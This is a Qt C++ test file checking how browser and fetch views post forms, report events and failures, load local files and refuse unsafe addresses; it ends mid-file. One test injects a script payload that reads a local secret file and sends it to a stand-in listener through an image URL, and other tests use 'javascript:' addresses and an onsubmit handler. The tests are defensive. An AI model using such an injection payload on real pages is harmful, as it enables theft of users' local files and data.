// The two views against the catalogue server on loopback: what a form post
// sends, which events come in which order, and how failures are told.
#include "catserverfixture.h"
#include "htmlview/browserview.h"
#include "htmlview/fetchview.h"
#include "htmlview/htmlview.h"
#include "htmlview/htmlviewfactory.h"
#include "htmlview/webengineenv.h"
#include "submission/formpages.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QMouseEvent>
#include <QJsonArray>
#include <QJsonObject>
#include <QSignalSpy>
#include <QStringList>
#include <QTcpServer>
#include <QTcpSocket>
#include <QElapsedTimer>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineView>

#include <memory>

namespace {

// Every event of a view, in order: "ready", "ended", "state:<code>".
class EventLog : public QObject {
public:
    // Records each signal of the view as a string, in arrival order. The connections use the log
    // as their context, so they end when the log is destroyed. Several logs can watch one view at
    // once, each seeing only what comes after it was made.
    explicit EventLog(HtmlView *view)
    {
        connect(view, &HtmlView::DocumentReady, this, [this, view] {
            events << "ready";
            // The total size is captured at the moment the document is ready. The fetch test uses
            // this to check the size is already known by the first event.
            totalAtReady = view->BytesTotal();
        });
        connect(view, &HtmlView::RetrievalEnded, this, [this] { events << "ended"; });
        connect(view, &HtmlView::TransferStateChanged, this, [this](int code) { events << QString("state:%1").arg(code); });
    }
    int count(const QString &event) const { return events.count(event); }
    bool ended() const { return events.contains("ended"); }
    // Only "ready" and "ended", in their order.
    QStringList withoutStates() const
    {
        QStringList out;
        for (const auto &e : events)
            if (!e.startsWith("state:"))
                out << e;
        return out;
    }
    // The state codes with the six-character "state:" prefix removed. For example, "state:3"
    // becomes "3".
    QStringList states() const
    {
        QStringList out;
        for (const auto &e : events)
            if (e.startsWith("state:"))
                out << e.mid(6);
        return out;
    }
    QStringList events;
    // Stays -1 until a "ready" arrives.
    qint64 totalAtReady = -1;
};

// True only when the file opened, was truncated, and every byte was written.
bool WriteFile(const QString &path, const QByteArray &bytes)
{
    QFile f(path);
    return f.open(QIODevice::WriteOnly | QIODevice::Truncate) && f.write(bytes) == bytes.size();
}

// A port where nothing listens.
int ClosedPort()
{
    // Port 0 makes the system pick a free port. The listener is closed at once, so a connection to
    // that port is refused.
    QTcpServer probe;
    probe.listen(QHostAddress::LocalHost, 0);
    const int port = probe.serverPort();
    probe.close();
    return port;
}

} // namespace

// All tests share one catalogue server, one temporary folder and one visible parent window. init
// clears the server's record of requests before each test function and data row, so each test sees
// only its own requests.
class TestHtmlView : public QObject {
    Q_OBJECT

private:
    CatServerFixture server;
    QTemporaryDir temp;
    // Parent of every browser view. It is shown so the views render, and it is destroyed in
    // cleanupTestCase before the server stops.
    std::unique_ptr<QWidget> window;

    // A form page like the ones the program writes, posting to action.
    QString writeFormPage(const QString &action, const QString &method, const QByteArray &fields)
    {
        // Every call writes the same form.htm, replacing the previous page.
        // samePageFileServesEveryEngine relies on this to reload one address.
        const QString path = temp.filePath("form.htm");
        // The page is shaped like the program's own: upper-case tags, CRLF line ends, a quoted
        // action and an unquoted method.
        QByteArray page = "<HTML><HEAD></HEAD>\r\n<TITLE>Korvane Postrider</TITLE>\r\n<BODY>\r\n"
                          "<FORM ACTION=\"" + action.toUtf8() + "\" METHOD=" + method.toUtf8() + ">\r\n"
            + fields + "<input type=\"submit\" value=\"Submit\">\r\n</form>\r\n</FORM>\r\n</BODY></HTML>\r\n";
        WriteFile(path, page);
        return path;
    }

    BrowserView *newBrowser()
    {
        // Parented to the shared window, then sized and shown so the page actually lays out and
        // its form can be submitted.
        auto *view = new BrowserView(window.get());
        view->widget()->resize(400, 300);
        view->widget()->show();
        return view;
    }

    // Loads a local page and waits until it is in.
    bool loadPage(HtmlView *view, const QString &path)
    {
        // The spy exists before LoadUrl, so an end that arrives quickly is still counted.
        QSignalSpy ended(view, &HtmlView::RetrievalEnded);
        view->LoadUrl(FileUrlForPath(path));
        // True only when the load ended within 10 seconds and completed.
        return ended.wait(10000) && view->LoadComplete();
    }

private slots:
    void initTestCase()
    {
        QString error;
        QVERIFY2(server.start(&error), qPrintable(error));
        QVERIFY(temp.isValid());
        window = std::make_unique<QWidget>();
        window->resize(500, 400);
        window->show();
    }

    void cleanupTestCase()
    {
        // The window goes first, then the server stops.
        window.reset();
        server.stop();
    }

    void init() { server.clearReceived(); }

    // The user's data reaches the engine exactly, whatever it holds, for
    // every kind of field and both methods.
    void submitSendsFieldsIntact_data()
    {
        // Each row runs the test once, with the form's method set to that value.
        QTest::addColumn<QString>("method");
        QTest::newRow("post") << "POST";
        QTest::newRow("get") << "GET";
    }
    void submitSendsFieldsIntact()
    {
        QFETCH(QString, method);
        // Apostrophe, double quotes, non-ASCII letters, an ampersand and angle brackets in one
        // value.
        const QString tricky = QString::fromUtf8("Zoë's \"Ünïcødé\" Café & Straße <b>");
        // The UTF-8 bytes of the text above with its quotes, ampersand and angle brackets written
        // as HTML entities. The browser must decode them so that the server receives exactly
        // tricky.
        const QByteArray escaped = "Zo\xc3\xab's &quot;\xc3\x9cn\xc3\xaf\x63\xc3\xb8\x64\xc3\xa9&quot; Caf\xc3\xa9 &amp; Stra\xc3\x9f\x65 &lt;b&gt;";
        // One field of each kind. The hidden value holds +, = and %, which form encoding must
        // escape. The selected option has no value attribute, so its text is sent. The textarea
        // holds CRLF. The last field is named "submit".
        const QByteArray fields =
            "<input type=text name=title Value=\"" + escaped + "\"> \r\n"
            "<input type=hidden name=hid Value=\"a+b=c%d\"> \r\n"
            "<input type=radio name=cat Value=\"Arts\" CHECKED > \r\n"
            "<select name=country>\r\n<option selected>" + escaped + "\r\n</select>\r\n"
            "<TEXTAREA NAME=desc>line one\r\nline two " + escaped + "</TEXTAREA>\r\n"
            "<input type=text name=submit Value=\"named like the method\"> \r\n";
        std::unique_ptr<BrowserView> view(newBrowser());
        QVERIFY(loadPage(view.get(), writeFormPage(server.url("/engine/ok/intact"), method, fields)));

        // The log is made after the page loaded, so it sees only the submission's events.
        EventLog log(view.get());
        view->SubmitForm();
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(view->HttpStatus(), 200);
        QVERIFY(!view->TransferFailed());

        // Only requests to engine paths are returned, and there must be exactly one post.
        const auto got = server.received("engine");
        QCOMPARE(got.size(), 1);
        QCOMPARE(got[0].method, method);
        QCOMPARE(got[0].path, QString("/engine/ok/intact"));
        const QList<QPair<QString, QString>> expected{
            {"title", tricky}, {"hid", "a+b=c%d"}, {"cat", "Arts"}, {"country", tricky},
            {"desc", "line one\r\nline two " + tricky}, {"submit", "named like the method"}};
        QCOMPARE(got[0].fields, expected);
        // The answer is on show and readable.
        QVERIFY(view->DocumentText().contains("Thank you"));
    }

    // The script's form attributes reach the browser as it gives them: the
    // method, encoding and character set it names are the ones used.
    void formAttributesAsTheScriptGivesThem_data()
    {
        // item9 is the script line that carries the form's attributes. Each row gives its text and
        // what should reach the server.
        QTest::addColumn<QString>("item9");
        QTest::addColumn<QString>("method");
        QTest::addColumn<bool>("multipart");
        QTest::addColumn<bool>("latin1");
        QTest::newRow("trailing blank") << "METHOD=POST " << "POST" << false << false;
        QTest::newRow("blanks around =") << "METHOD = POST" << "POST" << false << false;
        QTest::newRow("multipart") << "METHOD=POST ENCTYPE=multipart/form-data" << "POST" << true << false;
        QTest::newRow("character set") << "method=post accept-charset=ISO-8859-1" << "POST" << false << true;
        QTest::newRow("single quotes") << "METHOD='POST'" << "POST" << false << false;
        QTest::newRow("double quotes") << "METHOD=\"POST\"" << "POST" << false << false;
        QTest::newRow("get") << "METHOD=GET" << "GET" << false << false;
        // The event handler and the script tag after the method are dropped. The form still posts
        // by POST.
        QTest::newRow("event handler dropped") << "METHOD=POST onsubmit=alert(1)><script>x</script>" << "POST" << false << false;
    }
    void formAttributesAsTheScriptGivesThem()
    {
        QFETCH(QString, item9);
        QFETCH(QString, method);
        QFETCH(bool, multipart);
        QFETCH(bool, latin1);
        // A minimal script with one text field, filled from %SITENAME%, and one empty hidden
        // field. item9 is written as a quoted field with its inner quotes doubled, so
        // METHOD="POST" becomes "METHOD=""POST""".
        const QString script = "Korvane script\r\nv2\r\nName:Acme\r\nType:SPIDER\r\nnotes\r\n[ENGINE INFO]\r\ninfo\r\n"
            "URL=" + server.url("/engine/ok/attrs") + "\r\n\"" + QString(item9).replace("\"", "\"\"") + "\"\r\n[FIELD INFO]\r\n"
            "text,title,%SITENAME%\r\nhidden,last,\r\n";
        SiteData info;
        info.siteTitle = QString::fromUtf8("Caf\xc3\xa9 Garden");
        // The page is built from the script the same way the program builds it, then written and
        // loaded like any form page.
        const EnginePage page = BuildEnginePage(script, "Acme", info);
        QCOMPARE(int(page.status), int(EnginePage::Written));
        const QString path = temp.filePath("attrs.htm");
        QVERIFY(WritePageFile(path, page.lines));
        std::unique_ptr<BrowserView> view(newBrowser());
        QVERIFY(loadPage(view.get(), path));
        EventLog log(view.get());
        view->SubmitForm();
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        const auto got = server.received("engine");
        QCOMPARE(got.size(), 1);
        QCOMPARE(got[0].method, method);
        // The site title, including its é, must arrive unchanged.
        QCOMPARE(got[0].field("title"), info.siteTitle);
        QVERIFY(got[0].hasField("last"));
        QCOMPARE(got[0].contentType.startsWith("multipart/form-data"), multipart);
        // With ISO-8859-1 as the form's character set, é is sent as the single byte %E9 instead of
        // two UTF-8 bytes.
        if (latin1)
            QVERIFY2(got[0].body.contains("Caf%E9"), got[0].body.constData());
    }

    // One view and one page file for a whole run: the file is rewritten and
    // loaded again at the same address for each engine, after an answer.
    void samePageFileServesEveryEngine()
    {
        // One view serves all three engines.
        std::unique_ptr<BrowserView> view(newBrowser());
        // Each turn rewrites form.htm with a new action, loads it, and posts it. Both the load and
        // the post must give "ready" then "ended".
        for (const QString engine : {"first", "second", "third"}) {
            const QString path = writeFormPage(server.url("/engine/ok/" + engine), "POST",
                                               "<input type=hidden name=engine Value=\"" + engine.toUtf8() + "\"> \r\n");
            // A fresh log for each phase, so the load's events and the post's events are checked
            // apart.
            EventLog loading(view.get());
            view->LoadUrl(FileUrlForPath(path));
            QTRY_VERIFY_WITH_TIMEOUT(loading.ended(), 10000);
            QCOMPARE(loading.withoutStates(), (QStringList{"ready", "ended"}));
            // The reloaded document shows the new action, so the rewritten file was read instead
            // of the earlier one.
            QVERIFY(view->DocumentText().contains("/engine/ok/" + engine));

            EventLog posting(view.get());
            view->SubmitForm();
            QTRY_VERIFY_WITH_TIMEOUT(posting.ended(), 10000);
            QCOMPARE(posting.withoutStates(), (QStringList{"ready", "ended"}));
        }
        const auto got = server.received("engine");
        QCOMPARE(got.size(), 3);
        QCOMPARE(got[0].field("engine"), QString("first"));
        QCOMPARE(got[2].field("engine"), QString("third"));
    }

    // With images deferred, a page's pictures are not fetched.
    void deferredImagesAreNotFetched_data()
    {
        QTest::addColumn<bool>("defer");
        QTest::newRow("deferred") << true;
        QTest::newRow("loaded") << false;
    }
    void deferredImagesAreNotFetched()
    {
        QFETCH(bool, defer);
        // Each row uses its own picture name, so the server's request list shows which row fetched
        // its picture.
        const QString picture = defer ? "deferred.svg" : "loaded.svg";
        QVERIFY(server.writeCatalogueFile("pages/" + picture,
                                          "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"4\" height=\"4\"/>"));
        QVERIFY(server.writeCatalogueFile("pages/pictured.html",
                                          "<html><body><img src=\"" + picture.toUtf8() + "\"></body></html>"));
        std::unique_ptr<BrowserView> view(newBrowser());
        // The setting is made before the load so that it applies to this page.
        view->setDeferImages(defer);
        EventLog log(view.get());
        view->LoadUrl(server.url("/pages/pictured.html"));
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);

        // A fetch view reads the server's log of requests. The picture's path is there only if the
        // browser asked for it.
        std::unique_ptr<HtmlView> fetch(CreateFetchView(nullptr, {}));
        QSignalSpy ended(fetch.get(), &HtmlView::RetrievalEnded);
        fetch->LoadUrl(server.url("/_test/requests"));
        QVERIFY(ended.wait(10000));
        QCOMPARE(fetch->DocumentText().contains("/pages/" + picture), !defer);
    }

    // Order of events and the outcome of a post, by how the engine behaves.
    void submitOutcome_data()
    {
        // For each engine behaviour: the events without states, the state codes, the final HTTP
        // status, and whether the transfer failed.
        QTest::addColumn<QString>("action");
        QTest::addColumn<QStringList>("events");
        QTest::addColumn<QStringList>("states");
        QTest::addColumn<int>("status");
        QTest::addColumn<bool>("failed");
        const QStringList answered{"ready", "ended"};
        // An engine that answers, even with 404 or 500, gives "ready" then "ended" and is not a
        // failed transfer.
        QTest::newRow("answers at once") << "/engine/ok" << answered << QStringList{"1", "3", "5"} << 200 << false;
        QTest::newRow("answers late") << "/engine/delay/400" << answered << QStringList{"1", "3", "5"} << 200 << false;
        QTest::newRow("error status") << "/engine/status/500" << answered << QStringList{"1", "3", "5"} << 500 << false;
        QTest::newRow("not found") << "/engine/status/404" << answered << QStringList{"1", "3", "5"} << 404 << false;
        // A dropped connection gives only "ended", with status 0, and counts as failed.
        QTest::newRow("dropped") << "/engine/drop" << QStringList{"ended"} << QStringList{"1", "4"} << 0 << true;
        // An answer without a document is still the server's answer (the
        // engine does not tell its status).
        QTest::newRow("no content") << "/engine/status/204" << QStringList{"ended"} << QStringList{"1", "5"} << 0 << false;
        // Like 204, this gives no document and no status, but it is not failed.
        QTest::newRow("not modified") << "/engine/status/304" << QStringList{"ended"} << QStringList{"1", "5"} << 0 << false;
        // "refused" is replaced below by an address on a port where nothing listens.
        QTest::newRow("refused") << "refused" << QStringList{"ended"} << QStringList{"1", "4"} << 0 << true;
    }
    void submitOutcome()
    {
        QFETCH(QString, action);
        QFETCH(QStringList, events);
        QFETCH(QStringList, states);
        QFETCH(int, status);
        QFETCH(bool, failed);
        const QString address = action == "refused" ? QString("http://127.0.0.1:%1/x").arg(ClosedPort()) : server.url(action);
        std::unique_ptr<BrowserView> view(newBrowser());
        QVERIFY(loadPage(view.get(), writeFormPage(address, "POST", "<input type=hidden name=a Value=\"1\"> \r\n")));

        EventLog log(view.get());
        view->SubmitForm();
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(log.withoutStates(), events);
        QCOMPARE(log.states(), states);
        QCOMPARE(view->HttpStatus(), status);
        QCOMPARE(view->TransferFailed(), failed);
        // The load is complete only when the transfer did not fail and a document arrived, so the
        // 204 and 304 rows are not complete.
        QCOMPARE(view->LoadComplete(), !failed && events.contains("ready"));
        // Even without a document, an answered post ends in DocumentReceived. Only failed rows end
        // in TransferError.
        QCOMPARE(view->TransferState(), failed ? int(HtmlView::TransferError) : int(HtmlView::DocumentReceived));
    }

    // A server that never answers gives no event at all; stopping the
    // transfer leaves nothing behind to arrive later.
    void neverAnsweringServer()
    {
        std::unique_ptr<BrowserView> view(newBrowser());
        // The server takes the post and never answers.
        QVERIFY(loadPage(view.get(), writeFormPage(server.url("/engine/never"), "POST", "")));
        EventLog log(view.get());
        view->SubmitForm();
        // Waiting until the server has the post makes sure the view is now waiting for an answer.
        QTRY_COMPARE_WITH_TIMEOUT(server.received("engine").size(), 1, 10000);
        // Half a second of silence must bring no "ready" and no "ended".
        QTest::qWait(500);
        QCOMPARE(log.withoutStates(), QStringList());
        QCOMPARE(view->TransferState(), int(HtmlView::FormTransferStarted));
        // After cancelling, another 300 ms pass to show that no late event arrives.
        view->CancelLoad();
        QTest::qWait(300);
        QCOMPARE(log.withoutStates(), QStringList());
        QVERIFY(!view->LoadComplete());
    }

    // A page busy for ever in its script gives no sign of life and holds
    // its process from loading another page; once the process is replaced
    // the next page loads at once. A page at rest answers at once. (A web
    // page's view, where page scripts run: the program's own pages run none.)
    void pageBusyForEverIsReplaced()
    {
        // A view that shows web pages, where page scripts run.
        std::unique_ptr<BrowserView> view(new BrowserView(window.get(), nullptr, BrowserView::Shows::WebPages));
        view->widget()->resize(400, 300);
        view->widget()->show();
        QVERIFY(server.writeCatalogueFile("pages/rest.html", "<html><body><p>At rest</p></body></html>"));
        // Loads the page at rest. It is true only if the load ended within 10 seconds and
        // completed.
        const auto loadRest = [&] {
            QSignalSpy ended(view.get(), &HtmlView::RetrievalEnded);
            view->LoadUrl(server.url("/pages/rest.html"));
            return ended.wait(10000) && view->LoadComplete();
        };
        QVERIFY(loadRest());
        // PageResponds(ms) tells whether the page answers within that many milliseconds.
        QVERIFY(view->PageResponds(5000));
        // The page's script starts its endless loop.
        view->webView()->page()->runJavaScript("setTimeout(function(){while(true){}},0)");
        QTest::qWait(100);
        QElapsedTimer t;
        t.start();
        // The check must give up after its own limit even with the page stuck. The test allows up
        // to 3 seconds in total.
        QVERIFY(!view->PageResponds(300));
        QVERIFY(t.elapsed() < 3000);
        // The process id is kept so the test can show that RestartPage started a different
        // process.
        const qint64 busyPid = view->webView()->page()->renderProcessPid();
        view->RestartPage();
        QVERIFY(loadRest());
        QVERIFY(view->DocumentText().contains("At rest"));
        QVERIFY(view->PageResponds(5000));
        QVERIFY(view->webView()->page()->renderProcessPid() != busyPid);
    }

    // The program's views share one page process. When it is ended for one
    // view's page (a page that no longer answers), a page another view
    // shows between transfers, such as the sponsor page, comes back by
    // itself; the view that asked for the restart loads its next page.
    void aPageOfAnotherViewComesBackWhenTheSharedProcessEnds()
    {
        // Two ordinary views. The sponsor view holds a page between transfers while the working
        // view is restarted.
        std::unique_ptr<BrowserView> sponsor(newBrowser());
        std::unique_ptr<BrowserView> working(newBrowser());
        QVERIFY(server.writeCatalogueFile("pages/sponsor.html", "<html><body><h1>Our sponsor</h1></body></html>"));
        const QString sponsorUrl = server.url("/pages/sponsor.html");
        // Counts requests for the sponsor page in the server's full request log. Each bool adds 0
        // or 1.
        const auto fetches = [&] {
            int n = 0;
            for (const QJsonValue &r : server.allRequests())
                n += r.toObject().value("path").toString() == "/pages/sponsor.html";
            return n;
        };
        QSignalSpy ended(sponsor.get(), &HtmlView::RetrievalEnded);
        sponsor->LoadUrl(sponsorUrl);
        QVERIFY(ended.wait(10000) && sponsor->LoadComplete());
        const QString rest = temp.filePath("rest.htm");
        WriteFile(rest, "<html><body><p>At rest</p></body></html>");
        QVERIFY(loadPage(working.get(), rest));
        const qint64 pid = working->webView()->page()->renderProcessPid();
        // A shared process is the case under test. If the views were given separate processes, the
        // test does not apply.
        if (sponsor->webView()->page()->renderProcessPid() != pid)
            QSKIP("the views were given page processes of their own");
        // Counted before the restart, so that only a fetch caused by the restart raises the count.
        const int before = fetches();
        working->RestartPage();
        QTRY_VERIFY_WITH_TIMEOUT(fetches() > before, 10000);
        // The sponsor view comes back to the same address and shows its text, with no call from
        // the test.
        QTRY_VERIFY_WITH_TIMEOUT(sponsor->PageResponds(1000) && sponsor->DocumentText().contains("Our sponsor"), 10000);
        QCOMPARE(sponsor->CurrentUrl(), sponsorUrl);
        QVERIFY(loadPage(working.get(), rest));
    }

    // A new load replaces a running one: only the new one reports.
    void loadReplacesRunningLoad_data()
    {
        QTest::addColumn<bool>("browser");
        QTest::newRow("browser view") << true;
        QTest::newRow("fetch view") << false;
    }
    void loadReplacesRunningLoad()
    {
        QFETCH(bool, browser);
        // The cast gives both branches the common type HtmlView*, so one test covers both kinds of
        // view.
        std::unique_ptr<HtmlView> view(browser ? static_cast<HtmlView *>(newBrowser()) : CreateFetchView(nullptr, {}));
        EventLog log(view.get());
        // The first load is never answered. Waiting until the server has it makes sure the second
        // load replaces a running one.
        view->LoadUrl(server.url("/engine/never/first"));
        QTRY_COMPARE_WITH_TIMEOUT(server.received("engine").size(), 1, 10000);
        view->LoadUrl(server.url("/engine/ok/second"));
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        // A short extra wait, so that a late report from the first load would show up in the log.
        QTest::qWait(200);
        QCOMPARE(log.withoutStates(), (QStringList{"ready", "ended"}));
        QCOMPARE(view->HttpStatus(), 200);
        // The document is the second load's answer.
        QVERIFY(view->DocumentText().contains("Second"));
    }

    // "file:///" and a path, however it is written, loads the local file.
    void loadsLocalFiles_data()
    {
        QTest::addColumn<bool>("browser");
        QTest::addColumn<QString>("form");
        for (bool browser : {true, false}) {
            const char *kind = browser ? "browser" : "fetch";
            QTest::newRow(qPrintable(QString("%1, toolkit url").arg(kind))) << browser << "url";
            QTest::newRow(qPrintable(QString("%1, file:/// and path").arg(kind))) << browser << "plain";
            QTest::newRow(qPrintable(QString("%1, backslashes").arg(kind))) << browser << "backslash";
        }
    }
    void loadsLocalFiles()
    {
        QFETCH(bool, browser);
        QFETCH(QString, form);
        // The folder name has a space, so every way of writing the address must cope with it.
        QDir(temp.path()).mkpath("sub dir");
        const QString path = temp.filePath("sub dir/tmp42.htm");
        const QByteArray page = "<HTML><BODY><p>Local page \xc3\xa9</p></BODY></HTML>\r\n";
        QVERIFY(WriteFile(path, page));
        QString address = FileUrlForPath(path);
        if (form == "plain")
            address = "file:///" + path;
        else if (form == "backslash")
            address = "file:///" + QString(path).replace('/', '\\');

        std::unique_ptr<HtmlView> view(browser ? static_cast<HtmlView *>(newBrowser()) : CreateFetchView(nullptr, {}));
        EventLog log(view.get());
        view->LoadUrl(address);
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(log.withoutStates(), (QStringList{"ready", "ended"}));
        QVERIFY(view->LoadComplete());
        QVERIFY(!view->TransferFailed());
        // The é must come through decoded as UTF-8.
        QVERIFY(view->DocumentText().contains(QString::fromUtf8("Local page é")));
        // Only the fetch view gives raw bytes, and they must equal the file exactly.
        if (!browser)
            QCOMPARE(view->DocumentBytes(), page);
    }

    // A missing local file is a failed transfer, not an empty document.
    void missingLocalFileFails_data() { loadReplacesRunningLoad_data(); }
    // Both kinds of view must report a missing file as a failed transfer with no "ready".
    void missingLocalFileFails()
    {
        QFETCH(bool, browser);
        std::unique_ptr<HtmlView> view(browser ? static_cast<HtmlView *>(newBrowser()) : CreateFetchView(nullptr, {}));
        EventLog log(view.get());
        view->LoadUrl(FileUrlForPath(temp.filePath("no-such-page.htm")));
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QVERIFY(view->TransferFailed());
        QVERIFY(!view->LoadComplete());
        QCOMPARE(log.count("ready"), 0);
    }

    // What each kind of browser view loads: the program's own view local
    // files and web pages, the manual window's web pages only; neither a
    // "javascript:" address nor any other. A refused address is a failed
    // transfer.
    void refusedAddresses_data()
    {
        // ownPages picks the view that shows the program's own pages instead of the one that shows
        // web pages. loads is whether the address may load in that view.
        QTest::addColumn<bool>("ownPages");
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("loads");
        const QString local = FileUrlForPath(temp.filePath("shown.htm"));
        const QString web = server.url("/engine/ok/shown");
        // Each address carries its expected result in both views: own for the program's view and
        // manual for the web-page view.
        const struct {
            const char *name;
            QString address;
            bool own, manual;
        } rows[] = {
            {"local file", local, true, false},
            {"web page", web, true, true},
            {"javascript", "javascript:document.title='ran'", false, false},
            {"javascript, upper case", "JAVASCRIPT:document.title='ran'", false, false},
            {"data", "data:text/html,<title>ran</title>", false, false},
            {"about", "about:blank", false, false},
            {"ftp", "ftp://127.0.0.1/", false, false},
        };
        // Every address gives two rows, one per kind of view.
        for (const auto &r : rows) {
            QTest::newRow(qPrintable(QString("own pages, %1").arg(r.name))) << true << r.address << r.own;
            QTest::newRow(qPrintable(QString("web pages, %1").arg(r.name))) << false << r.address << r.manual;
        }
    }
    void refusedAddresses()
    {
        QFETCH(bool, ownPages);
        QFETCH(QString, address);
        QFETCH(bool, loads);
        // The local file is rewritten for every row, so the "local file" rows always have a page
        // to load.
        QVERIFY(WriteFile(temp.filePath("shown.htm"), "<html><title>local</title><body>Local</body></html>"));
        std::unique_ptr<BrowserView> view(
            new BrowserView(window.get(), nullptr, ownPages ? BrowserView::Shows::OwnPages : BrowserView::Shows::WebPages));
        EventLog log(view.get());
        view->LoadUrl(address);
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(view->TransferFailed(), !loads);
        QCOMPARE(view->LoadComplete(), loads);
        // A title of "ran" would mean a script address had run, so it must never appear.
        QVERIFY(view->webView()->page()->title() != "ran");
    }

    // A local page of the program holds text from scripts and from the user
    // unescaped. Whatever markup that text brings, the page cannot read a
    // file or a web address, cannot take the view to another local file,
    // and nothing it read leaves the machine; it still posts its form.
    void localPagesReadNothingAndStillPost()
    {
        // A marker to look for in everything that leaves the page.
        const QByteArray marker = "SECRET-9b2e";
        QVERIFY(WriteFile(temp.filePath("secret.txt"), marker));
        const QByteArray secretUrl = FileUrlForPath(temp.filePath("secret.txt")).toUtf8();
        // Stands for a host outside the machine. Every byte sent to it is collected in heard.
        QTcpServer listener;
        QVERIFY(listener.listen(QHostAddress::LocalHost, 0));
        QByteArray heard;
        // Each new connection's incoming bytes are appended to heard as they arrive.
        connect(&listener, &QTcpServer::newConnection, this, [&] {
            while (QTcpSocket *socket = listener.nextPendingConnection())
                connect(socket, &QTcpSocket::readyRead, this, [&heard, socket] { heard += socket->readAll(); });
        });
        const QByteArray out = "http://127.0.0.1:" + QByteArray::number(listener.serverPort());
        // The text closes the textarea and runs a script. The script tries to read the local file
        // and a server address, send what it read to the listener through an image address, and
        // set the title. An iframe and a timed refresh also point at the file. A new textarea is
        // opened last so that the page's own closing tag still matches.
        const QByteArray injected =
            "</TEXTAREA><script>var t='';try{var x=new XMLHttpRequest();x.open('GET','" + secretUrl
            + "',false);x.send();t=x.responseText;}catch(e){}"
              "try{var y=new XMLHttpRequest();y.open('GET','" + server.url("/engine/ok/private").toUtf8()
            + "',false);y.send();t+=y.responseText;}catch(e){}"
              "new Image().src='" + out + "/leak?d='+encodeURIComponent(t);document.title='ran';</script>"
              "<iframe src=\"" + secretUrl + "\"></iframe>"
              "<meta http-equiv=\"refresh\" content=\"1;url=" + secretUrl + "\"><TEXTAREA NAME=rest>";
        std::unique_ptr<BrowserView> view(newBrowser());
        QVERIFY(loadPage(view.get(), writeFormPage(server.url("/engine/ok/posted"), "POST",
                                                    "<TEXTAREA NAME=desc>" + injected + "</TEXTAREA>\r\n")));
        // The refresh in the injected text fires after one second, so by 1.5 seconds it would have
        // taken effect.
        QTest::qWait(1500); // past the page's own refresh
        // The view is still on the form page and not on the secret file.
        QVERIFY(view->webView()->url().path().endsWith("form.htm"));
        QVERIFY(view->webView()->page()->title() != "ran");
        QVERIFY(!view->DocumentText().contains(marker));

        EventLog log(view.get());
        view->SubmitForm();
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(view->HttpStatus(), 200);
        const auto got = server.received("engine");
        QCOMPARE(got.size(), 1);
        QCOMPARE(got[0].path, QString("/engine/ok/posted"));
        // The posted body carries no marker: the form's text was not replaced with what a script
        // read.
        QVERIFY(!got[0].body.contains(marker));
        // The server address the script tried to read was never requested.
        for (const ReceivedRequest &r : got)
            QVERIFY(r.path != "/engine/ok/private");
        // The listener received neither the marker nor the leak path. On failure, whatever it
        // heard is printed.
        QVERIFY2(!heard.contains(marker) && !heard.contains("/leak"), heard.constData());
    }

    // The browser view gives a text document's text, line ends included.
    void browserGivesPlainText()
    {
        // A text document with CRLF line ends, an ampersand and non-ASCII letters.
        const QByteArray text = "Korvane Categories\r\ncats\r\nArts & Crafts\r\nCaf\xc3\xa9s\r\nendcats\r\negr57\r\n";
        QVERIFY(server.writeCatalogueFile("wizdata.kvx", text));
        std::unique_ptr<BrowserView> view(newBrowser());
        EventLog log(view.get());
        // The server serves the catalogue file under its wizard path.
        view->LoadUrl(server.url("/wizard/wizdata.kvx"));
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(view->HttpStatus(), 200);
        QString got = view->DocumentText();
        // Line ends are turned into LF on both sides, so the text must match whichever line end
        // the view gives.
        got.replace("\r\n", "\n");
        QCOMPARE(got, QString::fromUtf8(text).replace("\r\n", "\n"));
    }

    // The fetch view: the bytes as sent, sizes known from the first event,
    // progress that ends at the full size.
    void fetchGivesBytesAndSizes()
    {
        // About 40000 lines with quoted commas, large enough to arrive in several pieces.
        QByteArray big;
        for (int i = 0; i < 40000; ++i)
            big += "line " + QByteArray::number(i) + ",\"quoted, item\"\r\n";
        // The length of 8 is given explicitly so that the zero byte stays in the tail instead of
        // ending it.
        big += QByteArray("\xe9\x00\xff tail", 8);
        QVERIFY(server.writeCatalogueFile("pages/big.dat", big));
        std::unique_ptr<HtmlView> view(CreateFetchView(nullptr, {}));
        EventLog log(view.get());
        qint64 lastReceived = 0;
        bool receivedWithinTotal = true;
        // At every state change the received count is recorded and checked never to exceed the
        // total.
        connect(view.get(), &HtmlView::TransferStateChanged, view.get(), [&] {
            lastReceived = view->BytesReceived();
            receivedWithinTotal = receivedWithinTotal && view->BytesReceived() <= view->BytesTotal();
        });
        view->LoadUrl(server.url("/pages/big.dat"));
        QTRY_VERIFY_WITH_TIMEOUT(log.ended(), 10000);
        QCOMPARE(log.withoutStates(), (QStringList{"ready", "ended"}));
        // The full size is already known when the document becomes ready.
        QCOMPARE(log.totalAtReady, qint64(big.size()));
        QVERIFY(receivedWithinTotal);
        // The last progress reported equals the full size.
        QCOMPARE(lastReceived, qint64(big.size()));
        QCOMPARE(view->DocumentBytes(), big);
        QCOMPARE(view->BytesTotal(), qint64(big.size()));
        QCOMPARE(view->BytesReceived(), qint64(big.size()));
        QCOMPARE(view->HttpStatus(), 200);
        QVERIFY(view->LoadComplete());
    }

    void fetchOutcome_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<int>("status");
        QTest::addColumn<bool>("failed");
        QTest::newRow("ok") << "/engine/ok" << 200 << false;
        QTest::newRow("server error") << "/engine/status/500" << 500 << false;
        // A missing file on the server is an answered request: status 404, not a failed transfer.
        QTest::newRow("missing file") << "/wizdata/engs/none.edt" << 404 << false;
        QTest::newRow("dropped") << "/engine/drop" << 0 << true;
